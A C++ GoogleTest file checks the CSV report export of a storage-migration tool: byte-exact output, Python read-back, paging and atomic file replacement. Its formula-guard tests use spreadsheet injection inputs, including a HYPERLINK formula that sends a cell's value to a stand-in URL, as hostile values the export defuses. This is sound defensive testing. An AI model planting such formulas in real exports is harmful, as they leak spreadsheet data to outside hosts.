// The CSV report of a job, written from a real database file: the exact
// bytes, Python's csv reader reading them back, the formula guard, the
// paging, and the file replaced whole or left as it was.

#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>

#include <fmt/format.h>

#include <algorithm>
#include <csignal>
#include <fstream>
#include <tuple>

#include "migrate/create.h"
#include "migrate/export.h"
#include "migrate_fixture.h"
#include "platform/files.h"
#include "support/process.h"

namespace orvo::migrate {
namespace {

using test::ok;

const std::string kNote = "未迁移：ACL、对象版本、Object Lock、桶策略、CORS、生命周期规则";

// Python's csv reader over the file: each record as a JSON array of fields.
std::string python_rows(const std::filesystem::path& file) {
  const auto r = orvo::test::run(
      {"python3", "-c",
       "import csv, json, sys\n"
       "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
       "    for row in csv.reader(f):\n"
       "        print(json.dumps(row, ensure_ascii=False))\n",
       file.string()});
  EXPECT_EQ(r.exit_code, 0) << r.err;
  return r.out;
}

std::string json_row(const std::vector<std::string>& fields) {
  std::string out = "[";
  for (const auto& f : fields) {
    if (out.size() > 1) out += ", ";
    out += '"';
    for (char c : f) {
      switch (c) {
        case '"': out += "\\\""; break;
        case '\\': out += "\\\\"; break;
        case '\n': out += "\\n"; break;
        case '\r': out += "\\r"; break;
        case '\t': out += "\\t"; break;
        default: out += c;
      }
    }
    out += '"';
  }
  return out + "]\n";
}

std::vector<std::filesystem::path> entries(const std::filesystem::path& dir) {
  std::vector<std::filesystem::path> out;
  for (const auto& e : std::filesystem::directory_iterator(dir)) out.push_back(e.path().filename());
  std::sort(out.begin(), out.end());
  return out;
}

struct Exports : ::testing::Test {
  test::Store s = test::open_store();
  std::filesystem::path dir = orvo::test::fresh_dir("export");

  std::int64_t job(Options options = {}) {
    return ok(test::on_core([&]() {
      return create_job(s.db, test::profile("src", "a"), test::profile("dst", "b"), "photos/", "", "", "backup/",
                        options);
    }));
  }
  void row(std::int64_t job, const std::string& key, std::int64_t size, const std::string& state,
           std::optional<std::string> checksum = {}, std::int64_t attempts = 0,
           std::optional<std::string> error = {}) {
    auto st = ok(s.c.prepare(
        "INSERT INTO migration_objects (job, key, size, state, checksum, attempts, last_error) "
        "VALUES (?1, ?2, ?3, ?4, ?5, ?6, ?7)"));
    st.bind_all(job, key, size, state, checksum, attempts, error);
    ok(st.run());
  }
  Result<void> run_export(std::int64_t id, const std::filesystem::path& path) {
    return test::on_core([db = s.db, id, path]() { return write_export(db, id, path); });
  }
};

TEST(ExportCells, FormulaStartsAreGuardedAndTheRestKept) {
  const std::vector<std::tuple<std::string, std::string>> cases = {
      {"=1+1", "'=1+1"},
      {"+x", "'+x"},
      {"-x", "'-x"},
      {"@x", "'@x"},
      {"\tx", "'\tx"},
      {"\rx", "\"'\rx\""},
      {"=HYPERLINK(\"http://x/?\"&A1,\"x\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\""},
      {"-a,b", "\"'-a,b\""},
      {"a=b", "a=b"},
      {"'x", "'x"},
      {"", ""},
      {"photos/a.jpg", "photos/a.jpg"},
  };
  std::string file_text, expected;
  for (const auto& [in, out] : cases) {
    EXPECT_EQ(export_cell(in), out) << in;
    file_text += export_cell(in) + "\n";
    const bool guarded = !in.empty() && std::string_view("=+-@\t\r").find(in[0]) != std::string_view::npos;
    expected += in.empty() ? "[]\n" : json_row({guarded ? "'" + in : in});
  }
  const auto file = orvo::test::fresh_dir("cells") / "cells.csv";
  std::ofstream(file, std::ios::binary) << file_text;
  EXPECT_EQ(python_rows(file), expected);
}

TEST_F(Exports, GoldenBytesReadBackByPython) {
  Options options;
  options.copy_tags = true;
  options.storage_class = "STANDARD_IA";
  const std::int64_t id = job(options);
  row(id, "photos/a,b.jpg", 12, "copied", "crc32c:AAAAAA==", 1);
  row(id, "photos/say \"hi\"", 3, "failed", std::nullopt, 5, "-boom: \"x\"");
  row(id, "photos/line\nfeed", 4, "verified", "sha256:00ff", 2);
  row(id, "photos/cr\rret", 5, "skipped", std::nullopt, 1);
  row(id, "=HYPERLINK(\"http://x/?\"&A1,\"x\")", 6, "failed", std::nullopt, 1, "键不在前缀内");
  row(id, "photos/untried", 7, "pending");

  const auto path = dir / "report.csv";
  ok(run_export(id, path));
  const std::string note = kNote + "；标签未能读取，未迁移；存储类型 STANDARD_IA 未写入（写接口不携带 storage class）";
  const std::string golden =
      "key,dest,size,state,checksum,attempts,error\n"
      "\"photos/a,b.jpg\",\"backup/a,b.jpg\",12,copied,crc32c:AAAAAA==,1,\n"
      "\"photos/say \"\"hi\"\"\",\"backup/say \"\"hi\"\"\",3,failed,,5,\"'-boom: \"\"x\"\"\"\n"
      "\"photos/line\nfeed\",\"backup/line\nfeed\",4,verified,sha256:00ff,2,\n"
      "\"photos/cr\rret\",\"backup/cr\rret\",5,skipped,,1,\n"
      "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\",\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\",6,failed,,1,"
      "键不在前缀内\n"
      "photos/untried,backup/untried,7,pending,,0,\n"
      ",,0,note,,," +
      note + "\n";
  EXPECT_EQ(ok(platform::read_file(path)), golden);

  const std::string formula = "'=HYPERLINK(\"http://x/?\"&A1,\"x\")";
  EXPECT_EQ(python_rows(path),
            json_row({"key", "dest", "size", "state", "checksum", "attempts", "error"}) +
                json_row({"photos/a,b.jpg", "backup/a,b.jpg", "12", "copied", "crc32c:AAAAAA==", "1", ""}) +
                json_row({"photos/say \"hi\"", "backup/say \"hi\"", "3", "failed", "", "5", "'-boom: \"x\""}) +
                json_row({"photos/line\nfeed", "backup/line\nfeed", "4", "verified", "sha256:00ff", "2", ""}) +
                json_row({"photos/cr\rret", "backup/cr\rret", "5", "skipped", "", "1", ""}) +
                json_row({formula, formula, "6", "failed", "", "1", "键不在前缀内"}) +
                json_row({"photos/untried", "backup/untried", "7", "pending", "", "0", ""}) +
                json_row({"", "", "0", "note", "", "", note}));
}

TEST_F(Exports, AJobWithoutRowsIsTheHeaderAndThePlainNote) {
  const auto path = dir / "empty.csv";
  ok(run_export(job(), path));
  EXPECT_EQ(ok(platform::read_file(path)), "key,dest,size,state,checksum,attempts,error\n,,0,note,,," + kNote + "\n");
}

// 200 rows fill the first page; the 201st comes only from a second read.
TEST_F(Exports, RowsBeyondOnePageAreAllWrittenInIdOrder) {
  const std::int64_t id = job();
  ok(s.c.exec("BEGIN"));
  for (int i = 0; i < 201; ++i) row(id, fmt::format("photos/{:03}", 200 - i), i, "pending");
  ok(s.c.exec("COMMIT"));
  const auto path = dir / "many.csv";
  ok(run_export(id, path));
  const std::string text = ok(platform::read_file(path));
  std::string expected(kExportHeader);
  for (int i = 0; i < 201; ++i) expected += fmt::format("photos/{0:03},backup/{0:03},{1},pending,,0,\n", 200 - i, i);
  expected += ",,0,note,,," + kNote + "\n";
  EXPECT_EQ(text, expected);
}

TEST_F(Exports, AnExistingFileIsReplacedWholeKeepingItsMode) {
  const std::int64_t id = job();
  row(id, "photos/a", 1, "copied");
  const auto path = dir / "old.csv";
  std::ofstream(path, std::ios::binary) << std::string(10000, 'x');
  ::chmod(path.c_str(), 0640);
  ok(run_export(id, path));
  EXPECT_EQ(ok(platform::read_file(path)),
            std::string(kExportHeader) + "photos/a,backup/a,1,copied,,0,\n,,0,note,,," + kNote + "\n");
  struct stat st {};
  ASSERT_EQ(::stat(path.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0640u);
  EXPECT_EQ(entries(dir), std::vector<std::filesystem::path>{"old.csv"});
}

// The tests run as root, so no permission stops a write: a file-size limit
// on this process makes the write fail half way instead.
TEST_F(Exports, AWriteThatFailsHalfWayLeavesTheOldFileAndNoTemporary) {
  const std::int64_t id = job();
  ok(s.c.exec("BEGIN"));
  for (int i = 0; i < 3000; ++i) row(id, fmt::format("photos/{:05}-{}", i, std::string(100, 'k')), i, "pending");
  ok(s.c.exec("COMMIT"));
  const auto path = dir / "kept.csv";
  const std::string old = "key,dest\nold,report\n";
  std::ofstream(path, std::ios::binary) << old;

  auto* previous = std::signal(SIGXFSZ, SIG_IGN);
  rlimit saved{};
  ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &saved), 0);
  rlimit limited = saved;
  limited.rlim_cur = 64 * 1024;
  ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &limited), 0);
  const Result<void> r = run_export(id, path);
  ::setrlimit(RLIMIT_FSIZE, &saved);
  std::signal(SIGXFSZ, previous);

  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().full(), "File too large (os error 27)");
  EXPECT_EQ(ok(platform::read_file(path)), old);
  EXPECT_EQ(entries(dir), std::vector<std::filesystem::path>{"kept.csv"});
}

TEST_F(Exports, FailuresBeforeWritingLeaveNoFile) {
  const auto path = dir / "none.csv";
  const Result<void> missing = run_export(999, path);
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error().full(), "migration 999 does not exist");

  const Result<void> no_folder = run_export(job(), dir / "absent" / "x.csv");
  ASSERT_FALSE(no_folder);
  EXPECT_EQ(no_folder.error().full(), "No such file or directory (os error 2)");
  EXPECT_TRUE(entries(dir).empty());
}

}  // namespace
}  // namespace orvo::migrate
